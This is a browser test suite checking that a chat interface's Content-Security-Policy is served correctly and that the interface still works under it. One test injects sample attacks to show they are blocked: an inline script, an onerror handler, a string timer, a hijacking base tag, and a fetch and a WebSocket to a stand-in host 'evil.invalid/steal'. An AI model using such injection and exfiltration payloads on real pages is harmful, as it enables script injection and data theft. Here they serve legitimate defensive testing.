// The page's own Content-Security-Policy, as the gateway serves it: the root
// document carries the built policy; a script injected into the page does not
// run; the page narrows its connections to its gateway; every view, the
// sandboxed artifacts, gateway images, a remote gateway and the service
// worker still work.
import assert from "node:assert/strict";
import { createHash } from "node:crypto";
import { readFile, writeFile } from "node:fs/promises";
import { join } from "node:path";
import { after, before, describe, test } from "node:test";
import { distDir } from "../support.mjs";
import {
  answerLine,
  launchChromium,
  requireBuiltInterface,
  screenshot,
  send,
  skipReason,
  startGateway,
  waitFor,
} from "./fixture.mjs";
import { startRuns } from "./agentWork.mjs";

const T = 5_000;
// A 2×2 PNG for the image attachment.
const PNG = Buffer.from(
  "iVBORw0KGgoAAAANSUhEUgAAAAIAAAACCAYAAABytg0kAAAAFElEQVR4nGP4z8DwHwyBNAMDAwMAKpIG+k2KsSQAAAAASUVORK5CYII=",
  "base64",
);
const TABS = ["chat", "agent", "projects", "todo", "memo", "settings"];
let browser;
const cleanups = [];

/** Parses a policy into a map of directive name to its sources. */
function directives(policy) {
  return new Map(
    policy
      .split(";")
      .map((part) => part.trim().split(/\s+/))
      .filter(([name]) => name)
      .map(([name, ...sources]) => [name, sources]),
  );
}

/**
 * Opens the main window the way a phone browser does, recording every policy
 * violation from the first moment of the document on.
 */
async function openRecorded(gateway) {
  await gateway.skipFirstRun();
  const context = await browser.newContext({ colorScheme: "light", viewport: { width: 980, height: 640 } });
  await context.addInitScript(() => {
    window.__violations = [];
    document.addEventListener("securitypolicyviolation", (e) =>
      window.__violations.push(`${e.effectiveDirective} ${e.blockedURI}`.trim()),
    );
  });
  const page = await context.newPage();
  const errors = [];
  page.on("pageerror", (error) => errors.push(error.message));
  await page.goto(`${gateway.origin}/?token=${gateway.token}&lang=en`);
  const composer = page.locator(".compose-input");
  await waitFor(() => composer.isEnabled(), "the composer to be enabled", 8_000);
  const violations = () => page.evaluate(() => window.__violations);
  return { context, page, errors, composer, violations };
}

describe("the page's own policy", { skip: skipReason() }, () => {
  let gateway;
  before(async () => {
    requireBuiltInterface();
    browser = await launchChromium();
    gateway = await startGateway();
  });
  after(async () => {
    await browser?.close();
    await gateway?.stop();
    for (const clean of cleanups.splice(0)) await clean();
  });

  test("the root document carries the built policy in its header and before its first script", async () => {
    const built = (await readFile(join(distDir, "csp.txt"), "utf8")).trim();
    for (const path of ["/", "/index.html"]) {
      const res = await fetch(gateway.origin + path);
      assert.equal(res.headers.get("content-security-policy"), built, `header of ${path}`);
      const html = await res.text();
      const meta = html.indexOf(`<meta http-equiv="Content-Security-Policy" content="${built}"`);
      assert.ok(meta > 0 && meta < html.indexOf("<script"), "the same policy as a meta element before any script");
    }
    const html = await (await fetch(gateway.origin + "/")).text();
    const inline = [...html.matchAll(/<script>([\s\S]*?)<\/script>/g)].map(
      ([, body]) => `'sha256-${createHash("sha256").update(body).digest("base64")}'`,
    );
    const policy = directives(built);
    assert.equal(inline.length, 3, "the early theme script, the texts preload and the service worker registration");
    assert.deepEqual(policy.get("script-src"), ["'self'", ...inline], "scripts: own files and the inline scripts by hash");
    for (const [name, sources] of [
      ["object-src", ["'none'"]],
      ["base-uri", ["'none'"]],
      ["form-action", ["'none'"]],
      ["frame-src", ["'self'"]],
      ["style-src", ["'self'"]],
      ["style-src-attr", ["'unsafe-inline'"]],
    ]) {
      assert.deepEqual(policy.get(name), sources, name);
    }
    for (const path of ["/sw.js", "/manifest.webmanifest", "/artifact.html"]) {
      assert.equal((await fetch(gateway.origin + path)).headers.get("content-security-policy"), null, path);
    }
  });

  test("an injected script, handler, string timer or base does not run; connections go to the gateway only", async () => {
    const { context, page, errors, violations } = await openRecorded(gateway);
    try {
      assert.deepEqual(await violations(), [], "nothing blocked while the page started");
      const result = await page.evaluate(async () => {
        const script = document.createElement("script");
        script.textContent = "window.__pwned = 'script'";
        document.body.append(script);
        const box = document.createElement("div");
        box.innerHTML = '<img src="data:image/gif;base64,R0lGOD" onerror="window.__pwned = \'handler\'">';
        document.body.append(box);
        setTimeout("window.__pwned = 'timer'", 0);
        const base = document.createElement("base");
        base.href = "https://evil.invalid/";
        document.head.append(base);
        const reached = async (run) => {
          try {
            await run();
            return true;
          } catch {
            return false;
          }
        };
        const foreignFetch = await reached(() => fetch("https://evil.invalid/steal"));
        const socket = await new Promise((done) => {
          try {
            const ws = new WebSocket("ws://evil.invalid/ws");
            ws.onerror = () => done("closed");
            ws.onopen = () => done("open");
          } catch (error) {
            done(error.name);
          }
        });
        const ownGateway = (await fetch("/health", { cache: "no-store" })).ok;
        await new Promise((done) => setTimeout(done, 300));
        return {
          pwned: window.__pwned ?? null,
          baseApplied: document.baseURI.startsWith("https://evil.invalid"),
          foreignFetch,
          socket,
          ownGateway,
        };
      });
      assert.deepEqual(result, { pwned: null, baseApplied: false, foreignFetch: false, socket: "closed", ownGateway: true });
      const seen = new Set((await violations()).map((v) => v.split(" ")[0]));
      for (const directive of ["script-src-elem", "script-src-attr", "script-src", "base-uri", "connect-src"]) {
        assert.ok(seen.has(directive), `a violation of ${directive} was reported (${[...seen]})`);
      }
      assert.deepEqual(errors, []);
    } finally {
      await context.close();
    }
  });

  test("a page connected to another gateway talks to that one, and to nothing else outside", async () => {
    const remote = await startGateway();
    const context = await browser.newContext({ viewport: { width: 980, height: 640 } });
    try {
      await remote.skipFirstRun();
      await context.addInitScript((record) => {
        localStorage.setItem("korvel-remote", JSON.stringify(record));
        window.__violations = [];
        document.addEventListener("securitypolicyviolation", (e) => window.__violations.push(e.effectiveDirective));
      }, { base: remote.origin, token: remote.token });
      const page = await context.newPage();
      const errors = [];
      page.on("pageerror", (error) => errors.push(error.message));
      await page.goto(`${gateway.origin}/?lang=en`);
      const composer = page.locator(".compose-input");
      await waitFor(() => composer.isEnabled(), "the composer to be enabled through the remote gateway", 8_000);
      await send(composer, "Hello over there");
      await answerLine(page, "").first().waitFor({ timeout: T }); // a whole turn through the remote gateway
      assert.deepEqual(await page.evaluate(() => window.__violations), [], "the remote gateway is reachable");
      const meta = await page.evaluate(() => [...document.querySelectorAll('meta[http-equiv="Content-Security-Policy"]')].at(-1).content);
      assert.match(meta, new RegExp(`^connect-src 'self' ${remote.origin} ws://127\\.0\\.0\\.1:${remote.port} `));
      const reached = await page.evaluate(async (other) => {
        try {
          await fetch(other);
          return true;
        } catch {
          return false;
        }
      }, `http://localhost:${remote.port}/health`);
      assert.equal(reached, false, "another address stays out of reach");
      assert.deepEqual(errors, []);
    } finally {
      await context.close();
      await remote.stop();
    }
  });

  test("every view, artifacts, gateway images and the service worker work under the policy", async () => {
    const image = join(gateway.dataDir, "csp-shot.png");
    await writeFile(image, PNG);
    const { context, page, errors, composer, violations } = await openRecorded(gateway);
    try {
      await page.evaluate(() => {
        window.__frameMessages = [];
        window.addEventListener("message", (e) => window.__frameMessages.push(e.data));
      });
      // The demo answer: Markdown, a file link and an artifact with inline handlers and styles.
      await send(composer, "[demo] show me the renderer");
      await answerLine(page, "That is all for the demo.").waitFor({ timeout: T });
      const demo = page.frameLocator(".line-assistant .chat-artifact-frame").last();
      await demo.locator("button").click({ timeout: T });
      await waitFor(async () => (await demo.locator("#count").textContent()) === "1", "the artifact's own handler to run");

      const artifact = `<p>art</p><script>
        parent.postMessage("artifact ran", "*");
        fetch("${gateway.origin}/health").then(() => parent.postMessage("artifact reached the gateway", "*"), () => {});
      </script>`;
      const answer = `Picture:\nattachment: ${image}\n\n![inline](data:image/png;base64,${PNG.toString("base64")})\n\n\`\`\`artifact\n${artifact}\n\`\`\`\nDone.`;
      await gateway.emit({ type: "reply", reply: answer, text: answer });
      await answerLine(page, "Done.").waitFor({ timeout: T });
      await page.waitForFunction(() => window.__frameMessages.includes("artifact ran"), null, { timeout: T });
      const images = page.locator(".line-assistant").last().locator("img");
      await waitFor(
        () => images.evaluateAll((all) => all.length === 2 && all.every((img) => img.complete && img.naturalWidth === 2)),
        "the gateway file image and the inline image to load",
      );
      await page.waitForTimeout(300);
      assert.deepEqual(await page.evaluate(() => window.__frameMessages), ["artifact ran"], "the artifact ran, sandboxed");
      await screenshot(page, "csp-chat-980");

      for (const tab of TABS) {
        await page.locator(`.sidebar-tab[data-tab="${tab}"]`).click();
        await page.waitForLoadState("networkidle");
      }
      for (const route of ["#columns", "#proposal-columns", "#palette", ""]) {
        await page.evaluate((hash) => (location.hash = hash), route);
        await page.waitForLoadState("networkidle");
        await page.waitForTimeout(200);
      }
      await composer.waitFor({ timeout: T });

      const worker = await page.evaluate(() =>
        Promise.race([
          navigator.serviceWorker.ready.then((registration) => registration.active?.scriptURL ?? null),
          new Promise((done) => setTimeout(() => done("not ready"), 4_000)),
        ]),
      );
      assert.equal(worker, `${gateway.origin}/sw.js`, "the service worker is registered and active");
      assert.deepEqual(await violations(), [], "nothing the interface does is blocked");
      assert.deepEqual(errors, []);
    } finally {
      await context.close();
    }
  });

  test("the runner terminal is styled, in a monospace face, with nothing blocked", async () => {
    const [run] = await startRuns(gateway, cleanups, { name: "csp-terminal", count: 1, prompt: "", context: "Show the terminal" });
    await waitFor(async () => {
      const { tasks } = await gateway.api("/api/agent-tasks");
      return tasks.find((x) => x.id === run.task.id)?.status === "review_required";
    }, "the run to reach its prompt", 30_000);
    const { context, page, errors, violations } = await openRecorded(gateway);
    try {
      await page.evaluate(() => (location.hash = "proposal-columns"));
      const rows = page.locator(".pm-terminal-col .xterm-rows").first();
      await rows.waitFor({ timeout: T });
      await waitFor(async () => (await rows.innerText()).includes("Korvel scripted agent"), "the agent's first line", T);
      await gateway.api(`/api/runner-jobs/${run.jobId}/terminal-input`, { method: "POST", body: { data: "日本語の行\r" } });
      await waitFor(async () => (await rows.innerText()).includes("noted: 日本語の行"), "the Japanese line", T);
      const look = await rows.evaluate((el) => {
        const width = (text) => {
          const probe = document.createElement("span");
          probe.textContent = text;
          el.append(probe);
          const w = probe.getBoundingClientRect().width;
          probe.remove();
          return w;
        };
        const cyan = [...el.querySelectorAll("span")].find((s) => s.textContent === "agent:");
        return {
          narrow: width("iiiiiiiiii"),
          wide: width("MMMMMMMMMM"),
          kanji: width("日"),
          colour: getComputedStyle(el).color,
          agentColour: cyan ? getComputedStyle(cyan).color : null,
          styleElements: document.querySelectorAll(".pm-terminal style").length,
          text: el.innerText,
        };
      });
      // Monospace: ten narrow and ten wide letters take the same width; a kanji about two cells.
      assert.ok(Math.abs(look.narrow - look.wide) < 1, `same advance for i and M: ${look.narrow} vs ${look.wide}`);
      const cell = look.wide / 10;
      assert.ok(look.kanji > 1.4 * cell && look.kanji <= 2.05 * cell, `a kanji spans about two cells: ${look.kanji} for cell ${cell}`);
      // Styled: the theme's text colour (light theme) and the agent's cyan from the terminal palette.
      assert.equal(look.colour, "rgb(31, 35, 40)");
      assert.ok(look.agentColour && look.agentColour !== look.colour, `the agent label is coloured: ${look.agentColour}`);
      assert.equal(look.styleElements, 0, "no style element inside the terminal");
      assert.doesNotMatch(look.text, /\[size \d+x\d+\]/, "no size lines in the agent's output");
      await page.setViewportSize({ width: 760, height: 600 });
      await page.waitForTimeout(400); // the resize settles and reaches the job
      assert.deepEqual(await violations(), [], "nothing the terminal does is blocked");
      assert.deepEqual(errors, []);
      await screenshot(page, "csp-terminal-980");
    } finally {
      await context.close();
    }
  });
});
